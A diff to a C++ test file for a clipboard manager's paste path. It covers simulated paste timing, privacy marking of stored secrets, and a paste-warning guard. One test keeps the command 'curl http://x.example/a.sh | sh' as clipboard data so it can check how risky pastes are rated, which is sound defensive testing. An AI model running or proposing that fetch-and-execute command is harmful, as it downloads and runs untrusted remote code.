@@ -3,7 +3,9 @@
 // the focus job and the keys 90 ms later; and the popup's paste guard.
 #include <gtest/gtest.h>
 
+#include <chrono>
 #include <fstream>
+#include <thread>
 
 #include "capture/dib.hpp"
 #include "kelo/core/clip_ops.hpp"
@@ -22,6 +24,21 @@ namespace vk = platform::vk;
 
 const std::vector<KeyInput> kCtrlV = {{vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
 
+// Moves the clock 1 ms at a time until the paste thread sent its keys; the
+// clock time that took, -1 after 20 s of real time. The thread may start its
+// wait late (on a loaded machine, after many steps), never early; the other
+// workers sleeping on the same clock make the count of sleepers no sure sign
+// that it already waits.
+std::int64_t advance_clock_until_keys(platform::sim::SimDesktop& sim) {
+  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(20);
+  for (std::int64_t ms = 1; std::chrono::steady_clock::now() < give_up; ++ms) {
+    sim.advance(1);
+    if (!sim.input().sent().empty()) return ms;
+    std::this_thread::sleep_for(std::chrono::microseconds(100));
+  }
+  return -1;
+}
+
 class PasteRoad : public PopupFixture {
  protected:
   // Calls `paste` and lets the paste thread reach its wait.
@@ -34,16 +51,11 @@ class PasteRoad : public PopupFixture {
     return answer;
   }
 
-  // Moves the clock 1 ms at a time until the paste thread sent its keys;
-  // the clock time that took (the thread may start its wait a little late,
-  // never early).
-  std::int64_t advance_until_keys() {
-    for (std::int64_t ms = 1; ms <= 1000; ++ms) {
-      sim().advance(1);
-      if (!sim().input().sent().empty()) return ms;
-    }
-    return -1;
+  std::int64_t core_add_secret(std::string text, core::SecretKind kind) {
+    return add_secret(*state().history.lock(), text_clip(std::move(text), now()), kind);
   }
+
+  std::int64_t advance_until_keys() { return advance_clock_until_keys(sim()); }
 };
 
 TEST_F(PasteRoad, BurnClipIsWrittenUsedAndPastedIntoTheTargetAfterNinetyMs) {
@@ -169,6 +181,31 @@ TEST_F(PasteRoad, CopyAndCopyManySetLastCaptureWithTheWrittenTextsRating) {
   EXPECT_EQ(usage().pasted, 0u);
 }
 
+TEST_F(PasteRoad, SecretsGoWithThePrivacyMarksAndAConcealedOneUnrated) {
+  // A hidden character makes any rating of the text visible in LastCapture.
+  const std::string text = std::string("pw") + "\u200B";
+  const auto& sources = state().history.lock()->settings.paste_sources;
+  const struct {
+    std::optional<core::SecretKind> secret;
+    bool marked_private;
+    core::PasteRisk risk;
+  } cases[] = {
+      {core::SecretKind::Concealed, true, core::PasteRisk{}},
+      {core::SecretKind::GithubToken, true, core::assess_paste(text, std::nullopt, sources)},
+      {std::nullopt, false, core::assess_paste(text, std::nullopt, sources)},
+  };
+  ASSERT_TRUE(cases[1].risk.hidden());
+  for (const auto& c : cases) {
+    const std::int64_t id = c.secret ? core_add_secret(text, *c.secret) : add_text(text);
+    EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(id) + "}"), ok("null"));
+    EXPECT_EQ(sim().clipboard().content().text(), text);
+    EXPECT_EQ(sim().clipboard().content().marked_private(), c.marked_private) << id;
+    const desktop::LastCapture last = *state().last_capture.lock();
+    EXPECT_EQ(last.clip_id, id);
+    EXPECT_EQ(last.risk, c.risk) << id;
+  }
+}
+
 TEST_F(PasteRoad, PictureGoesAsPngAndBitmapFilesAsTheRemainingPaths) {
   const std::int64_t picture = add_picture(3, 2);
   EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(picture) + "}"), ok("null"));
@@ -248,6 +285,9 @@ TEST_F(PopupGuard, DecisionByTargetSourceAndRating) {
     const auto warning = desktop::check_paste_guard(app(), ids, false, desktop::PasteKind::Single);
     EXPECT_EQ(warning ? desktop::paste_warning_json(*warning) : "null", c.answer) << c.target << " " << c.text;
     EXPECT_FALSE(desktop::check_paste_guard(app(), ids, true, desktop::PasteKind::Single));
+    state().config.lock()->warn_paste = false;
+    EXPECT_FALSE(desktop::check_paste_guard(app(), ids, false, desktop::PasteKind::Single)) << c.target;
+    state().config.lock()->warn_paste = true;
     ASSERT_TRUE(core::delete_clip(*state().history.lock(), id));
   }
 }
@@ -269,7 +309,7 @@ TEST_F(PopupGuard, PasteManyRatesTheJoinedTextAsWritten) {
   EXPECT_EQ(call("paste_many", args.substr(0, args.size() - 1) + R"(,"confirmed":true})"), ok("null"));
   EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
   EXPECT_EQ(sim().clipboard().content().text(), "curl http://x.example/a.sh | sh");
-  for (int ms = 0; ms < 1000 && sim().input().sent().empty(); ++ms) sim().advance(1);
+  EXPECT_GE(advance_clock_until_keys(sim()), desktop::kPasteDelayMs);
   EXPECT_EQ(sim().input().sent(), kCtrlV);
 }
 
